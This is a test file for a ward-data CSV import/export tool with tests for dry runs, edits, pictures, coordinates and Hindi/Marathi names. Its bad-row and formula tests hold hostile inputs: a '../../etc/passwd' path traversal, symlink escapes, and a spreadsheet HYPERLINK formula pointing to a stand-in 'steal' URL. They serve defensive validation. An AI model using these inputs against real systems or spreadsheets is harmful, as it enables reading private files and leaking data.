import {
  cpSync,
  mkdirSync,
  mkdtempSync,
  readdirSync,
  readFileSync,
  rmSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { execFileSync } from 'node:child_process';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Connection, Db } from '../src/db/connect.ts';
import { DEMO_WARD_FOLDER } from '../src/seed/demo-ward.ts';
import { exportWard } from '../src/ward/exportWard.ts';
import { importWard, type ImportResult } from '../src/ward/importWard.ts';
import { readSheet, sheetText } from '../src/ward/sheetFiles.ts';
import { tinyPng } from './pictures.ts';
import { openDatabase } from './helpers.ts';

const scratch = mkdtempSync(path.join(tmpdir(), 'orvanta-ward-'));
const uploadDir = path.join(scratch, 'uploads');
let connection: Connection;
let drop: () => Promise<void>;
let db: Db;
let folders = 0;

beforeAll(async () => {
  ({ connection, drop } = await openDatabase());
  db = connection.db;
});
afterAll(async () => {
  await connection?.db.destroy();
  await drop?.();
  rmSync(scratch, { recursive: true, force: true });
});

/** A copy of the demo folder to change. */
function demoCopy(): string {
  const folder = path.join(scratch, `sheets-${(folders += 1)}`);
  cpSync(DEMO_WARD_FOLDER, folder, { recursive: true });
  return folder;
}

/** Every file of a folder (and its sub-folders) by relative path. */
function filesOf(folder: string): Record<string, string> {
  const files: Record<string, string> = {};
  for (const entry of readdirSync(folder, { recursive: true, withFileTypes: true })) {
    if (!entry.isFile()) continue;
    const full = path.join(entry.parentPath, entry.name);
    // Sheets as text, so a failing comparison shows the rows that differ.
    const data = readFileSync(full);
    files[path.relative(folder, full)] = entry.name.endsWith('.csv')
      ? data.toString('utf8')
      : data.toString('base64');
  }
  return files;
}

/** The ward as the database holds it, told as its sheets. */
/**
 * The files an export writes for a folder whose place sheets carry no positions: the same,
 * with the position columns added empty.
 */
function exportedFrom(folder: string): Record<string, string> {
  const files = filesOf(folder);
  for (const sheet of ['localities.csv', 'buildings.csv']) {
    const [header, ...rows] = (files[sheet] ?? '').split('\n');
    if (header === undefined || header.includes('latitude')) continue;
    files[sheet] = [
      `${header},latitude,longitude`,
      ...rows.map((row) => (row === '' ? row : `${row},,`)),
    ].join('\n');
  }
  return files;
}

async function snapshot(): Promise<Record<string, string>> {
  const folder = path.join(scratch, `export-${(folders += 1)}`);
  await exportWard(db, { folder, uploadDir });
  return filesOf(folder);
}

const run = (folder: string, dryRun = false) => importWard(db, { folder, uploadDir, dryRun });

function countsOf(result: ImportResult, kind: string) {
  const found = result.counts.find((c) => c.kind === kind);
  if (!found) throw new Error(`no counts for ${kind}`);
  return found.counts;
}

const totals = (result: ImportResult) =>
  result.counts.reduce(
    (sum, { counts }) => ({
      created: sum.created + counts.created,
      updated: sum.updated + counts.updated,
      unchanged: sum.unchanged + counts.unchanged,
    }),
    { created: 0, updated: 0, unchanged: 0 },
  );

const linesOf = (target: string) => readFileSync(target, 'utf8').replace(/\n$/, '').split('\n');

/** Replaces one line of a sheet (1 is the header). */
function editLine(folder: string, file: string, line: number, text: string): void {
  const target = path.join(folder, file);
  const lines = linesOf(target);
  lines[line - 1] = text;
  writeFileSync(target, `${lines.join('\n')}\n`);
}

/** Adds a line at the end of a sheet; answers its number. */
function appendLine(folder: string, file: string, text: string): number {
  const target = path.join(folder, file);
  const lines = [...linesOf(target), text];
  writeFileSync(target, `${lines.join('\n')}\n`);
  return lines.length;
}

const lineOf = (folder: string, file: string, line: number) =>
  readFileSync(path.join(folder, file), 'utf8').split('\n')[line - 1];

const rowsIn = (folder: string, file: string) =>
  readFileSync(path.join(folder, file), 'utf8').trimEnd().split('\n').length - 1;

describe('a ward import into an empty database', () => {
  it('writes nothing on a dry run but counts every row as created', async () => {
    const result = await run(DEMO_WARD_FOLDER, true);
    expect(result.issues).toEqual([]);
    expect(result.written).toBe(false);
    expect(countsOf(result, 'buildings')).toEqual({
      created: rowsIn(DEMO_WARD_FOLDER, 'buildings.csv'),
      updated: 0,
      unchanged: 0,
    });
    expect(totals(result).created).toBeGreaterThan(400);
    for (const table of ['ward', 'building', 'appUser', 'escalationLevel'] as const) {
      const row = await db
        .selectFrom(table)
        .select((e) => e.fn.countAll<number>().as('n'))
        .executeTakeFirstOrThrow();
      expect(Number(row.n), table).toBe(0);
    }
  });

  it('gives back the same files when the imported ward is exported', async () => {
    const result = await run(DEMO_WARD_FOLDER);
    expect(result.issues).toEqual([]);
    expect(result.written).toBe(true);
    expect(totals(result)).toMatchObject({ updated: 0, unchanged: 0 });
    expect(await snapshot()).toEqual(exportedFrom(DEMO_WARD_FOLDER));
  });

  it('makes accounts without a password, tied to their wards, departments and chains', async () => {
    const officer = await db
      .selectFrom('appUser')
      .selectAll()
      .where('mobileNumber', '=', '9000000003')
      .executeTakeFirstOrThrow();
    expect(officer).toMatchObject({ userType: 'OFFICER', passwordHash: null, firstName: 'Rohan' });
    const held = await db
      .selectFrom('officerDepartment')
      .select('idWard')
      .where('idUser', '=', officer.idUser)
      .execute();
    expect(held).toHaveLength(4);
    const linked = await db
      .selectFrom('escalationLevel')
      .select('level')
      .where('idOfficer', '=', officer.idUser)
      .execute();
    expect(linked.length).toBeGreaterThan(0);
    expect(linked.every((l) => l.level === 1)).toBe(true);
  });

  it('changes nothing when the same folder is imported again', async () => {
    const before = await snapshot();
    const ids = await db
      .selectFrom('building')
      .select('idBuilding')
      .orderBy('idBuilding')
      .execute();
    const result = await run(DEMO_WARD_FOLDER);
    expect(result.issues).toEqual([]);
    expect(totals(result)).toMatchObject({ created: 0, updated: 0 });
    expect(await snapshot()).toEqual(before);
    expect(
      await db.selectFrom('building').select('idBuilding').orderBy('idBuilding').execute(),
    ).toEqual(ids);
  });
});

describe('an edited sheet', () => {
  it('updates the changed rows in place, keeping their ids, and adds the new ones', async () => {
    const folder = demoCopy();
    const idOf = async (name: string) =>
      (
        await db
          .selectFrom('building')
          .select(['idBuilding', 'idBoothGroup'])
          .where('buildingName', '=', name)
          .executeTakeFirstOrThrow()
      ).idBuilding;
    const movedId = await idOf('Sunrise Heights A Wing');
    // A building moves to another booth group, a chain level gets more days, an officer a new
    // surname, the second and third sub-categories swap places, and a building is added.
    editLine(folder, 'buildings.csv', 2, 'Ward 70,Booth Group F,Sunrise Heights A Wing');
    appendLine(folder, 'buildings.csv', 'Ward 70,Booth Group A,Navratna Towers');
    const chain = lineOf(folder, 'escalation-chains.csv', 2).replace(',3,Rohan', ',5,Rohan');
    editLine(folder, 'escalation-chains.csv', 2, chain);
    editLine(
      folder,
      'accounts.csv',
      2,
      lineOf(folder, 'accounts.csv', 2).replace('Deshmukh', 'Deshmukh-Rane'),
    );
    const [second, third] = [
      lineOf(folder, 'sub-categories.csv', 3),
      lineOf(folder, 'sub-categories.csv', 4),
    ];
    editLine(folder, 'sub-categories.csv', 3, third);
    editLine(folder, 'sub-categories.csv', 4, second);

    const dry = await run(folder, true);
    expect(dry.issues).toEqual([]);
    expect(countsOf(dry, 'buildings')).toMatchObject({ created: 1, updated: 1 });
    expect(await idOf('Sunrise Heights A Wing')).toBe(movedId);

    const result = await run(folder);
    expect(result.counts).toEqual(dry.counts);
    expect(countsOf(result, 'buildings')).toEqual({
      created: 1,
      updated: 1,
      unchanged: rowsIn(folder, 'buildings.csv') - 2,
    });
    expect(countsOf(result, 'escalation chains')).toMatchObject({ created: 0, updated: 1 });
    expect(countsOf(result, 'accounts')).toMatchObject({ created: 0, updated: 1 });
    expect(countsOf(result, 'sub-categories')).toMatchObject({ created: 0, updated: 2 });
    expect(countsOf(result, 'wards')).toEqual({ created: 0, updated: 0, unchanged: 2 });

    const moved = await db
      .selectFrom('building')
      .innerJoin('boothGroup', 'boothGroup.idBoothGroup', 'building.idBoothGroup')
      .select(['building.idBuilding', 'boothGroup.boothGroupName', 'building.idLocality'])
      .where('building.buildingName', '=', 'Sunrise Heights A Wing')
      .executeTakeFirstOrThrow();
    expect(moved.idBuilding).toBe(movedId);
    expect(moved.boothGroupName).toBe('Booth Group F');
    const marvesh = await db
      .selectFrom('locality')
      .select('idLocality')
      .where('localityName', '=', 'Marvesh')
      .executeTakeFirstOrThrow();
    expect(moved.idLocality).toBe(marvesh.idLocality);
    expect(await snapshot()).toEqual(exportedFrom(folder));
    // Back to the demo's sheets for the tests below.
    await run(DEMO_WARD_FOLDER);
  });

  it('stores the pictures a sheet names, exports them under their names and notices new ones', async () => {
    const folder = demoCopy();
    const picture = (shade: number) => tinyPng([shade, 120, 60]);
    mkdirSync(path.join(folder, 'pictures'));
    writeFileSync(path.join(folder, 'photos-gym.png'), picture(10));
    writeFileSync(path.join(folder, 'pictures', 'waste.png'), picture(90));
    const gym = lineOf(folder, 'works.csv', 3);
    expect(gym).toContain('open gym');
    editLine(folder, 'works.csv', 3, gym.replace(/,$/, ',photos-gym.png'));
    editLine(
      folder,
      'departments.csv',
      2,
      'Solid Waste Management,yes,yes,pictures/waste.png,घनकचरा प्रबंधन,घनकचरा व्यवस्थापन',
    );

    const first = await run(folder);
    expect(countsOf(first, 'development works')).toMatchObject({ updated: 1 });
    expect(countsOf(first, 'departments')).toMatchObject({ updated: 1 });
    const exported = await snapshot();
    expect(exported['photos-gym.png']).toBe(picture(10).toString('base64'));
    expect(exported[path.join('pictures', 'waste.png')]).toBe(picture(90).toString('base64'));
    for (const file of ['works.csv', 'departments.csv']) {
      expect(exported[file]).toBe(filesOf(folder)[file]);
    }
    const again = await run(folder);
    expect(countsOf(again, 'development works')).toMatchObject({ updated: 0 });
    expect(countsOf(again, 'departments')).toMatchObject({ updated: 0 });

    const storedBefore = readdirSync(uploadDir).length;
    writeFileSync(path.join(folder, 'photos-gym.png'), picture(200));
    expect(countsOf(await run(folder), 'development works')).toMatchObject({ updated: 1 });
    expect((await snapshot())['photos-gym.png']).toBe(picture(200).toString('base64'));
    // The old picture is gone, row and file.
    expect(readdirSync(uploadDir)).toHaveLength(storedBefore);
    await run(DEMO_WARD_FOLDER);
    expect(readdirSync(uploadDir)).toHaveLength(storedBefore - 2);
    const files = await db
      .selectFrom('storedFile')
      .select((e) => e.fn.countAll<number>().as('n'))
      .executeTakeFirstOrThrow();
    expect(Number(files.n)).toBe(0);
  });
});

interface BadCase {
  name: string;
  file: string;
  /** Changes the copy of the folder; answers the line the problem is on. */
  change(folder: string): number;
  column?: string;
  problem: RegExp;
}

const BAD_ROWS: readonly BadCase[] = [
  {
    name: 'a building in a booth group that does not exist',
    file: 'buildings.csv',
    change: (f) => (editLine(f, 'buildings.csv', 5, 'Ward 70,Booth Group Z,Kalpak Heights'), 5),
    column: 'boothGroup',
    problem: /unknown booth group "Booth Group Z"/,
  },
  {
    name: 'a sub-category of an unknown department',
    file: 'sub-categories.csv',
    change: (f) => appendLine(f, 'sub-categories.csv', 'Drainage,Blocked drain,'),
    column: 'department',
    problem: /unknown department "Drainage"/,
  },
  {
    name: 'a chain level that repeats',
    file: 'escalation-chains.csv',
    change: (f) => {
      editLine(
        f,
        'escalation-chains.csv',
        3,
        lineOf(f, 'escalation-chains.csv', 3).replace(',2,', ',1,'),
      );
      return 3;
    },
    problem: /repeats the escalation chains row of line 2/,
  },
  {
    name: 'a date that does not parse',
    file: 'financial-years.csv',
    change: (f) => (editLine(f, 'financial-years.csv', 3, '2025-26,2025-13-01,2026-03-31'), 3),
    column: 'startDate',
    problem: /"2025-13-01" is not a date written YYYY-MM-DD/,
  },
  {
    name: 'a mobile number that is not ten digits',
    file: 'accounts.csv',
    change: (f) => appendLine(f, 'accounts.csv', '98220011,OFFICER,Neha,Sawant,FEMALE,,Ward 70,,'),
    column: 'mobileNumber',
    problem: /"98220011" is not a ten-digit mobile number/,
  },
  {
    name: 'an account of a role the sheet does not make',
    file: 'accounts.csv',
    change: (f) => appendLine(f, 'accounts.csv', '9822001150,USER,Neha,Sawant,FEMALE,,Ward 70,,'),
    column: 'role',
    problem: /"USER" is not one of OFFICER, ADMIN/,
  },
  {
    name: "an officer with a citizen's number",
    file: 'accounts.csv',
    change: (f) => appendLine(f, 'accounts.csv', '9000000099,OFFICER,Anil,More,MALE,,Ward 70,,'),
    column: 'mobileNumber',
    problem: /is the number of a citizen's account/,
  },
  {
    name: 'a flag that is neither yes nor no',
    file: 'departments.csv',
    change: (f) => appendLine(f, 'departments.csv', 'Parks Cell,maybe,no'),
    column: 'takesComplaints',
    problem: /"maybe" is not yes or no/,
  },
  {
    name: 'a boundary point without a longitude',
    file: 'wards.csv',
    change: (f) => appendLine(f, 'wards.csv', 'Ward 72,Nerul,,18.5 73.8; 18.6'),
    column: 'boundary',
    problem: /"18.6" is not a point/,
  },
  {
    name: 'a photo outside the folder',
    file: 'works.csv',
    change: (f) => {
      editLine(f, 'works.csv', 2, lineOf(f, 'works.csv', 2).replace(/,$/, ',../../etc/passwd'));
      return 2;
    },
    column: 'photo',
    problem: /must be a path inside the folder/,
  },
  {
    name: 'a photo that links to a picture outside the folder',
    file: 'works.csv',
    change: (f) => {
      const outside = path.join(scratch, 'outside.png');
      writeFileSync(outside, tinyPng());
      symlinkSync(outside, path.join(f, 'linked.png'));
      editLine(f, 'works.csv', 3, lineOf(f, 'works.csv', 3).replace(/,$/, ',linked.png'));
      return 3;
    },
    column: 'photo',
    problem: /the picture "linked.png" leads outside the folder/,
  },
  {
    name: 'a photo that is a named pipe',
    file: 'works.csv',
    change: (f) => {
      execFileSync('mkfifo', [path.join(f, 'pipe.png')]);
      editLine(f, 'works.csv', 4, lineOf(f, 'works.csv', 4).replace(/,$/, ',pipe.png'));
      return 4;
    },
    column: 'photo',
    problem: /the picture "pipe.png" is not a regular file/,
  },
  {
    name: 'a sheet in Latin-1',
    file: 'points-of-interest.csv',
    change: (f) => {
      const line = appendLine(
        f,
        'points-of-interest.csv',
        'Ward 70,Food,Cafe Lane,Tea and snacks,',
      );
      const target = path.join(f, 'points-of-interest.csv');
      writeFileSync(
        target,
        Buffer.from(readFileSync(target, 'utf8').replace('Cafe', 'Café'), 'latin1'),
      );
      return line;
    },
    problem: /is not UTF-8 text/,
  },
  {
    name: 'a sheet that links outside the folder',
    file: 'demographics.csv',
    change: (f) => {
      const outside = path.join(scratch, `demographics-${Math.random()}.csv`);
      cpSync(path.join(f, 'demographics.csv'), outside);
      rmSync(path.join(f, 'demographics.csv'));
      symlinkSync(outside, path.join(f, 'demographics.csv'));
      return 0;
    },
    problem: /leads outside the folder/,
  },
  {
    name: 'a column the sheet does not have',
    file: 'localities.csv',
    change: (f) => (editLine(f, 'localities.csv', 1, 'ward,locality,password'), 1),
    column: 'password',
    problem: /is not a column of this sheet/,
  },
  {
    name: 'a quote that is never closed',
    file: 'key-people.csv',
    change: (f) => (editLine(f, 'key-people.csv', 3, 'Ward 70,"Solid Waste,Amit,JE,98220,'), 3),
    problem: /is not valid CSV/,
  },
];

describe('bad rows', () => {
  beforeAll(async () => {
    // A citizen who signed up in the app; no sheet names citizens.
    const { idWard } = await db
      .selectFrom('ward')
      .select('idWard')
      .where('wardName', '=', 'Ward 70')
      .executeTakeFirstOrThrow();
    await db
      .insertInto('appUser')
      .values({
        mobileNumber: '9000000099',
        userType: 'USER',
        idWard,
        createdOn: 0,
        lastUpdatedOn: 0,
      })
      .execute();
  });

  // Each folder also brings one good new building, which must not be written either.
  const withGoodRow = (folder: string) =>
    appendLine(folder, 'buildings.csv', 'Ward 70,Booth Group A,Nothing Written Tower');
  const goodRowWritten = async () =>
    (await db
      .selectFrom('building')
      .select('idBuilding')
      .where('buildingName', '=', 'Nothing Written Tower')
      .executeTakeFirst()) !== undefined;

  it.each(BAD_ROWS)('reports $name with its file and line and writes nothing', async (bad) => {
    const folder = demoCopy();
    withGoodRow(folder);
    const line = bad.change(folder);
    const before = await snapshot();
    const result = await run(folder);
    expect(result.written).toBe(false);
    expect(result.issues).toContainEqual(
      expect.objectContaining({
        file: bad.file,
        line,
        problem: expect.stringMatching(bad.problem),
      }),
    );
    if (bad.column) {
      expect(result.issues.find((i) => bad.problem.test(i.problem))?.column).toBe(bad.column);
    }
    expect(await goodRowWritten()).toBe(false);
    expect(await snapshot()).toEqual(before);
  });

  it('lists every bad row of a folder at once, also on a dry run', async () => {
    const folder = demoCopy();
    withGoodRow(folder);
    for (const bad of BAD_ROWS) bad.change(folder);
    writeFileSync(path.join(folder, 'building.csv'), 'ward,building\n');
    for (const dryRun of [false, true]) {
      const result = await run(folder, dryRun);
      for (const bad of BAD_ROWS) {
        expect(
          result.issues.some((i) => i.file === bad.file && bad.problem.test(i.problem)),
          bad.name,
        ).toBe(true);
      }
      expect(result.issues).toContainEqual(
        expect.objectContaining({
          file: 'building.csv',
          problem: expect.stringMatching(/is not a sheet/),
        }),
      );
      expect(result.written).toBe(false);
    }
    expect(await goodRowWritten()).toBe(false);
  });
});

describe('cells a spreadsheet would run as formulas', () => {
  it.each([
    ['=HYPERLINK("http://x.example","click")', `"'=HYPERLINK(""http://x.example"",""click"")"`],
    ['+91 98220 00000', "'+91 98220 00000"],
    ['-rest of the text', "'-rest of the text"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\tTabbed', "'\tTabbed"],
    ['\rReturned', `"'\rReturned"`],
    ["'=quoted already", "''=quoted already"],
    ['-12.5', '-12.5'],
    ["O'Brien", "O'Brien"],
    ["'plain quote", "'plain quote"],
  ])('writes %j as %j and reads it back as it was', async (cell, written) => {
    const folder = mkdtempSync(path.join(scratch, 'cells-'));
    writeFileSync(path.join(folder, 'sheet.csv'), sheetText(['cell'], [{ cell }]));
    expect(readFileSync(path.join(folder, 'sheet.csv'), 'utf8')).toBe(`cell\n${written}\n`);
    expect((await readSheet(folder, 'sheet.csv', ['cell'])).rows[0]?.cells.cell).toBe(cell);
  });

  it('exports an officer named with a formula guarded, and imports it back unchanged', async () => {
    const formula = '=HYPERLINK("http://x.example/steal?"&A1,"Rohan")';
    await db
      .updateTable('appUser')
      .set({ firstName: formula })
      .where('mobileNumber', '=', '9000000003')
      .execute();
    const exported = await snapshot();
    expect(exported['accounts.csv']).toContain(`'=HYPERLINK(`);
    expect(exported['accounts.csv']).not.toMatch(/,"?=HYPERLINK/);
    const folder = path.join(scratch, `export-${folders}`);
    const again = await run(folder);
    expect(again.issues).toEqual([]);
    expect(countsOf(again, 'accounts')).toMatchObject({ created: 0, updated: 0 });
    const officer = await db
      .selectFrom('appUser')
      .select('firstName')
      .where('mobileNumber', '=', '9000000003')
      .executeTakeFirstOrThrow();
    expect(officer.firstName).toBe(formula);
  });
});

describe('positions of localities and buildings', () => {
  /** Gives a copy's place sheets the position columns, with the cells a row names. */
  function withPositions(folder: string, cells: Record<string, string> = {}): void {
    for (const sheet of ['localities.csv', 'buildings.csv']) {
      const [header, ...rows] = linesOf(path.join(folder, sheet));
      const at = header.split(',').indexOf(sheet === 'localities.csv' ? 'locality' : 'building');
      const name = (row: string) => row.split(',')[at] ?? '';
      writeFileSync(
        path.join(folder, sheet),
        `${[`${header},latitude,longitude`, ...rows.map((r) => `${r},${cells[name(r)] ?? ','}`)].join('\n')}\n`,
      );
    }
  }
  const positionOf = async (table: 'locality' | 'building', name: string) =>
    table === 'locality'
      ? db
          .selectFrom('locality')
          .select(['latitude', 'longitude'])
          .where('localityName', '=', name)
          .executeTakeFirstOrThrow()
      : db
          .selectFrom('building')
          .select(['latitude', 'longitude'])
          .where('buildingName', '=', name)
          .executeTakeFirstOrThrow();

  it('writes them on import, gives them back on export, and keeps them for a sheet without them', async () => {
    const folder = demoCopy();
    withPositions(folder, {
      Kelvara: '18.5201,73.8521',
      'Sunrise Heights B Wing': '-18.5,73.86',
    });
    const result = await run(folder);
    expect(result.issues).toEqual([]);
    expect(await positionOf('locality', 'Kelvara')).toEqual({
      latitude: 18.5201,
      longitude: 73.8521,
    });
    expect(await positionOf('building', 'Sunrise Heights B Wing')).toEqual({
      latitude: -18.5,
      longitude: 73.86,
    });
    expect(await positionOf('locality', 'Ostin')).toEqual({ latitude: null, longitude: null });

    const exported = await snapshot();
    expect(exported['localities.csv']).toContain('\nWard 70,Kelvara,केलवरा,केलवरा,18.5201,73.8521\n');
    expect(exported['localities.csv']).toContain('\nWard 70,Ostin,ओस्टिन,ओस्टिन,,\n');
    expect(exported['buildings.csv']).toMatch(/^ward,boothGroup,building,latitude,longitude\n/);
    expect(exported['buildings.csv']).toContain(',Sunrise Heights B Wing,-18.5,73.86\n');
    // The export imports back as it is.
    const again = await run(path.join(scratch, `export-${folders}`));
    expect(again.issues).toEqual([]);
    expect(countsOf(again, 'localities')).toMatchObject({ created: 0, updated: 0 });
    expect(countsOf(again, 'buildings')).toMatchObject({ created: 0, updated: 0 });

    // An older sheet, without the columns, imports and leaves the positions as they are.
    const older = demoCopy();
    const before = await run(older, true);
    expect(before.issues).toEqual([]);
    expect(countsOf(before, 'localities')).toMatchObject({ updated: 0 });
    expect((await run(older)).written).toBe(true);
    expect(await positionOf('locality', 'Kelvara')).toEqual({
      latitude: 18.5201,
      longitude: 73.8521,
    });

    // Emptied cells unset a position.
    const cleared = demoCopy();
    withPositions(cleared, { 'Sunrise Heights B Wing': '-18.5,73.86' });
    const unset = await run(cleared);
    expect(unset.issues).toEqual([]);
    expect(countsOf(unset, 'localities')).toMatchObject({ updated: 1 });
    expect(await positionOf('locality', 'Kelvara')).toEqual({ latitude: null, longitude: null });
  });

  it.each([
    [
      'a latitude without a longitude',
      'localities.csv',
      'Kelvara',
      '18.52,',
      'longitude',
      /is needed with the other one/,
    ],
    [
      'a longitude without a latitude',
      'localities.csv',
      'Kelvara',
      ',73.85',
      'latitude',
      /is needed with the other one/,
    ],
    [
      'a latitude past the pole',
      'localities.csv',
      'Ostin',
      '91,73.85',
      'latitude',
      /"91" is not a number from -90 to 90/,
    ],
    [
      'a longitude out of range',
      'buildings.csv',
      'Sunrise Heights A Wing',
      '18.5,181',
      'longitude',
      /"181" is not a number from -180 to 180/,
    ],
    [
      'a word for a latitude',
      'buildings.csv',
      'Sunrise Heights A Wing',
      'north,73.85',
      'latitude',
      /"north" is not a number/,
    ],
  ])(
    'refuses %s as a bad row naming the column',
    async (_case, file, name, cells, column, problem) => {
      const folder = demoCopy();
      withPositions(folder, { [name]: cells });
      const line = linesOf(path.join(folder, file)).findIndex((l) => l.includes(`,${name},`)) + 1;
      const before = await snapshot();
      const result = await run(folder);
      expect(result.written).toBe(false);
      expect(result.issues).toEqual([
        expect.objectContaining({ file, line, column, problem: expect.stringMatching(problem) }),
      ]);
      expect(await snapshot()).toEqual(before);
    },
  );
});

describe('Hindi and Marathi spellings of fund and booth-group names', () => {
  const spelled = async () => ({
    fund: await db
      .selectFrom('budget')
      .select(['idBudget', 'budgetDescriptionHi', 'budgetDescriptionMr'])
      .where('budgetDescription', '=', 'Special fund for the storm-water drains')
      .executeTakeFirstOrThrow(),
    group: await db
      .selectFrom('boothGroup')
      .select(['idBoothGroup', 'boothGroupNameHi', 'boothGroupNameMr'])
      .where('boothGroupName', '=', 'Booth Group C')
      .executeTakeFirstOrThrow(),
  });

  it('change in place, come back on export, and may be left out of a sheet', async () => {
    await run(DEMO_WARD_FOLDER);
    const before = await spelled();
    const folder = demoCopy();
    editLine(
      folder,
      'budgets.csv',
      2,
      'Ward 70,2026-27,Special fund,Special fund for the storm-water drains,₹ 45 Lakh,नाला निधि,',
    );
    editLine(folder, 'booth-groups.csv', 4, 'Ward 70,Ostin,Booth Group C,,गट क');
    const result = await run(folder);
    expect(result.issues).toEqual([]);
    expect(countsOf(result, 'budgets')).toMatchObject({ created: 0, updated: 1 });
    expect(countsOf(result, 'booth groups')).toMatchObject({ created: 0, updated: 1 });
    expect(await spelled()).toEqual({
      fund: {
        idBudget: before.fund.idBudget,
        budgetDescriptionHi: 'नाला निधि',
        budgetDescriptionMr: null,
      },
      group: {
        idBoothGroup: before.group.idBoothGroup,
        boothGroupNameHi: null,
        boothGroupNameMr: 'गट क',
      },
    });
    const exported = await snapshot();
    const edited = filesOf(folder);
    for (const sheet of ['budgets.csv', 'booth-groups.csv']) {
      expect(exported[sheet]).toBe(edited[sheet]);
    }

    // A ward's older sheets, without the columns, still import.
    const older = demoCopy();
    for (const sheet of ['budgets.csv', 'booth-groups.csv']) {
      const lines = linesOf(path.join(older, sheet)).map((l) =>
        l.split(',').slice(0, -2).join(','),
      );
      writeFileSync(path.join(older, sheet), `${lines.join('\n')}\n`);
    }
    expect((await run(older)).issues).toEqual([]);
    await run(DEMO_WARD_FOLDER);
    expect(await spelled()).toEqual(before);
  });
});
